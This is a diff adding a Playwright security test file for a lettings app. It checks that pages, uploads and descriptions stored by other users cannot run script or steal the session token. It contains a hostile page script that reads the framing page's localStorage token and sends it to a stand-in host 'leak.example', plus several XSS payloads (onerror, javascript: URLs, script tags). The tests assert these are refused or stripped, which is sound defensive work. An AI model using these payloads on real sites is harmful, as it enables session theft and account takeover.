@@ -1,0 +1,230 @@
+import type { Page } from '@playwright/test';
+
+import type { ServiceControl } from '../../dev-service/src/testing/client';
+import { BASIC_AUTH } from '../../dev-service/src/testing/harness';
+import { appState, dispatch, expect, startSignedIn, test } from '../fixtures';
+import { currentRoute, formsTo, valueOf } from '../wizard';
+
+const STUDENT = 'student@dorvi.test';
+const TOKEN_KEY = 'secure:SESSION_TOKEN';
+const OUTSIDE_PAGE = 'http://pages.provider.example/site';
+
+type NavigationWindow = { __dorviNavigation: { navigate(name: string, params?: object): void } };
+const LEAK = 'http://leak.example/report';
+type Probe = { page: string; stolen: string; own: string };
+
+// The provider's page: it reads the token of the page that frames it, and its own storage, and
+// sends both out as a picture's address, which works from any origin.
+const HOSTILE_PAGE = `<!doctype html><title>Our lettings</title><p id="site">Our lettings</p><script>
+  var read = function (from) { try { return String(from().getItem(${JSON.stringify(TOKEN_KEY)})); } catch (e) { return 'refused: ' + e.name; } };
+  var found = { page: location.href, stolen: read(function () { return parent.localStorage; }), own: read(function () { return localStorage; }) };
+  new Image().src = '${LEAK}?found=' + encodeURIComponent(JSON.stringify(found));
+</script>`;
+
+/** Serves the hostile page at the addresses, as a stored object or an outside site would be served. */
+const serveHostilePage = (app: Page, ...addresses: string[]) =>
+  Promise.all(
+    addresses.map((address) =>
+      app.route(address, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PAGE })),
+    ),
+  );
+
+/** What the hostile pages sent out, in order, whichever page of the app framed them. */
+async function leaks(app: Page): Promise<Probe[]> {
+  const found: Probe[] = [];
+  await app.route(`${LEAK}**`, (route) => {
+    found.push(JSON.parse(new URL(route.request().url()).searchParams.get('found') ?? '{}') as Probe);
+    return route.fulfill({ status: 204, body: '' });
+  });
+  return found;
+}
+
+// A framed page's script runs before its load ends; a moment more lets what it sent arrive.
+const settled = async (app: Page, progress: string) => {
+  await expect(app.getByTestId(progress)).toHaveCount(0);
+  await app.waitForTimeout(700);
+};
+const REFUSED = { stolen: expect.stringMatching(/^refused/), own: expect.stringMatching(/^refused/) };
+
+/** A call of the service's API as another user would send it, with that user's session. */
+async function callAs(url: string, control: ServiceControl, email: string, endpoint: string, fields: string[][]) {
+  const form = new FormData();
+  form.append('token', (await control.session(email)).token);
+  for (const [name, value] of fields) form.append(name, value);
+  const reply = await fetch(`${url}/app/api/v12/${endpoint}`, {
+    method: 'POST',
+    headers: { authorization: BASIC_AUTH },
+    body: form,
+  });
+  return (await reply.json()) as { status: number; data?: Record<string, string> };
+}
+
+/** The student, signed in, with the session token where the web build keeps it. */
+async function studentSignedIn(app: Page, control: ServiceControl) {
+  await startSignedIn(app, control, STUDENT);
+  expect(await app.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();
+}
+
+async function openRoute(app: Page, url: string, name: string, params?: object) {
+  await app.goto(`${url}/?testScreen=navigation`);
+  await app.waitForFunction(() => '__dorviNavigation' in window);
+  await app.evaluate(
+    ([route, routeParams]) => (window as unknown as NavigationWindow).__dorviNavigation.navigate(route, routeParams),
+    [name, params] as const,
+  );
+}
+
+test.describe('pages and files that other users stored', () => {
+  test('a provider can store no page: the upload form admits no HTML key and no HTML content', async ({ service }) => {
+    const sign = (key: string) =>
+      callAs(service.url, service.control, 'landlord@dorvi.test', 'signUploadForm', [['key', key]]);
+    expect(await sign('images/documents/evil.html')).toMatchObject({ status: 0 });
+    const signed = await sign('images/documents/evil.pdf');
+    expect(signed).toMatchObject({ status: 1 });
+    const form = new FormData();
+    for (const [name, value] of [
+      ['key', 'images/documents/evil.pdf'],
+      ['success_action_status', '201'],
+      ['Content-Type', 'text/html'],
+      ...['x-amz-algorithm', 'x-amz-credential', 'x-amz-date', 'policy', 'x-amz-signature'].map((n) => [
+        n,
+        signed.data![n],
+      ]),
+    ]) {
+      form.append(name, value);
+    }
+    form.append('file', new Blob([HOSTILE_PAGE], { type: 'text/html' }), 'evil.pdf');
+    expect((await fetch(`${service.url}/storage/upload`, { method: 'POST', body: form })).status).toBe(403);
+    expect((await fetch(`${service.url}/storage/images/documents/evil.pdf`)).status).toBe(404);
+  });
+
+  test("a provider's website: another site's page runs but reads nothing; a stored page opens outside the app", async ({
+    app,
+    service,
+  }) => {
+    // A page that is already in the storage, as it was before its uploads were checked.
+    const stored = `${service.url}/storage/images/documents/evil.html`;
+    await serveHostilePage(app, stored, OUTSIDE_PAGE);
+    const found = await leaks(app);
+    await studentSignedIn(app, service.control);
+    const openWebsite = async (website: string) => {
+      const updated = await callAs(service.url, service.control, 'agent@dorvi.test', 'updateProfile', [
+        ['website', website],
+      ]);
+      expect(updated).toMatchObject({ status: 1 });
+      await dispatch(app, { type: 'IS_ADD_PREVIEW', payload: true });
+      await openRoute(app, service.url, 'OtherProfile', { id: 103 });
+      await app.getByTestId('providerProfile.tab.Contact').click();
+      await app.getByTestId('contact.website').click();
+      await expect(app.getByTestId('webview.page')).toBeVisible();
+      await settled(app, 'webview.progress');
+    };
+
+    await openWebsite(OUTSIDE_PAGE);
+    // Its script ran, and was refused both the app's storage and any storage of its own.
+    await expect.poll(() => found.length).toBe(1);
+    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
+    await expect(app.getByTestId('webview.page.frame')).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);
+
+    await openWebsite(stored);
+    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
+    await expect(app.getByTestId('webview.page.frame')).toHaveCount(0);
+    await expect(app.getByTestId('webview.page.outside')).toHaveAttribute('href', stored);
+  });
+
+  test("a listing's documents: a linked page runs isolated, a stored one is not framed, and the storage serves it as a download", async ({
+    app,
+    service,
+  }) => {
+    const stored = `${service.url}/storage/images/documents/evil.html`;
+    await serveHostilePage(app, stored, OUTSIDE_PAGE);
+    const found = await leaks(app);
+    await studentSignedIn(app, service.control);
+    // The landlord's listing holds the stored page as one document and links the outside one as another.
+    const set = (id: string, field: string, value: string) =>
+      callAs(service.url, service.control, 'landlord@dorvi.test', 'updateDocument', [
+        ['id', id],
+        [field, value],
+      ]);
+    expect(await set('9201', 'document', 'images/documents/evil.html')).toMatchObject({ status: 1 });
+    const details = await callAs(service.url, service.control, STUDENT, 'getPropertyDetails', [['id', '7001']]);
+    const other = (details.data as unknown as { other_documents: { id: number }[] }).other_documents[0];
+    expect(await set(String(other.id), 'url', OUTSIDE_PAGE)).toMatchObject({ status: 1 });
+
+    const listing = await callAs(service.url, service.control, STUDENT, 'getPropertyDetails', [['id', '7001']]);
+    await openRoute(app, service.url, 'PropertyDetailsScreen', { details: listing.data });
+    await app.getByTestId('propertyDetails.tour.document').click();
+    await expect(app.getByTestId('propertyMedia.tab.document')).toHaveAttribute('aria-selected', 'true');
+    // The linked page runs, isolated; the stored one is never framed, so it sends nothing.
+    await expect.poll(() => found.length).toBe(1);
+    await app.waitForTimeout(700);
+    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
+    await expect(app.locator(`iframe[src="${OUTSIDE_PAGE}"]`)).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);
+    await expect(app.locator(`iframe[src="${stored}"]`)).toHaveCount(0);
+    await expect(app.locator(`[data-testid$=".document.outside"][href="${stored}"]`)).toHaveCount(1);
+    await app.locator(`[data-testid$=".document.outside"][href="${stored}"]`).scrollIntoViewIfNeeded();
+    await app.screenshot({ path: 'e2e-results/untrusted-document.png' });
+    expect(await app.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();
+
+    // Whatever the storage holds that is not a picture comes as a download, never sniffed into a page.
+    const pdf = await app.request.get(`${service.url}/storage/documents/document_1725000000_gas.pdf`);
+    expect([pdf.headers()['content-disposition'], pdf.headers()['x-content-type-options']]).toEqual([
+      'attachment',
+      'nosniff',
+    ]);
+  });
+});
+
+test.describe('a stored description in the editor', () => {
+  test('opened at step 4 it runs nothing, keeps its text and formatting, and is sent clean', async ({
+    app,
+    service,
+  }) => {
+    const hostile =
+      '<p>Near the <b>park</b></p><img src=x onerror="window.__ran=(window.__ran||[]).concat(\'img\')">' +
+      '<iframe src="javascript:parent.__ran=[\'iframe\']"></iframe><ul><li><i>Big garden</i></li></ul>' +
+      '<div style="text-align: center; position: fixed; inset: 0">Bills included</div>' +
+      '<script>window.__ran=[\'script\']</script><a href="javascript:alert(1)">Call us</a>';
+    const saved = await callAs(service.url, service.control, 'landlord@dorvi.test', 'addProperty', [
+      ['property_id', '7001'],
+      ['description', hostile],
+    ]);
+    expect(saved).toMatchObject({ status: 1 });
+
+    await startSignedIn(app, service.control, 'landlord@dorvi.test');
+    const universities = (await appState(app)).appConfigReducer.universities;
+    await app.goto(`${service.url}/?testScreen=wizard`);
+    await dispatch(app, { type: 'SET_UNIVERSITIES', payload: universities });
+    await app.getByTestId('wizardEntries.edit.7001').click();
+    for (const step of [1, 2, 3]) {
+      await expect(app.getByTestId(`addPropertyStep${step}.continue`)).toBeVisible();
+      await app.getByTestId(`addPropertyStep${step}.continue`).click();
+    }
+    const area = app.getByTestId('addPropertyStep4.description.area');
+    await expect(area).toContainText('Near the park');
+    // A broken picture's error comes at once; nothing of the stored markup may have run by then.
+    await app.waitForTimeout(500);
+    expect(await app.evaluate(() => (window as unknown as { __ran?: string[] }).__ran)).toBeUndefined();
+    await expect(area.locator('b')).toHaveText('park');
+    await expect(area.locator('li i')).toHaveText('Big garden');
+    await expect(area.locator('div')).toHaveAttribute('style', 'text-align: center;');
+    await expect(area).toContainText('Call us');
+    await expect(area.locator('img, iframe, script, a, [onerror]')).toHaveCount(0);
+    await expect(app.locator('iframe')).toHaveCount(0);
+    await app.screenshot({ path: 'e2e-results/untrusted-editor.png', fullPage: true });
+
+    // A key typed at the end, as the landlord would, then the step saved.
+    await area.click();
+    await app.keyboard.press('End');
+    await app.keyboard.type('!');
+    await service.control.clearRequests();
+    await app.getByTestId('addPropertyStep4.continue').click();
+    await expect.poll(() => currentRoute(app).then((route) => route?.name)).toBe('AddPropertyStep5');
+    const [form] = await formsTo(service.control, 'addProperty');
+    const sent = valueOf(form, 'description')!;
+    expect(sent).toContain('<b>park</b>');
+    expect(sent).toContain('<li><i>Big garden</i>');
+    expect(sent).not.toMatch(/onerror|<img|<iframe|<script|javascript:|position/);
+    expect(await app.evaluate(() => (window as unknown as { __ran?: string[] }).__ran)).toBeUndefined();
+  });
+});
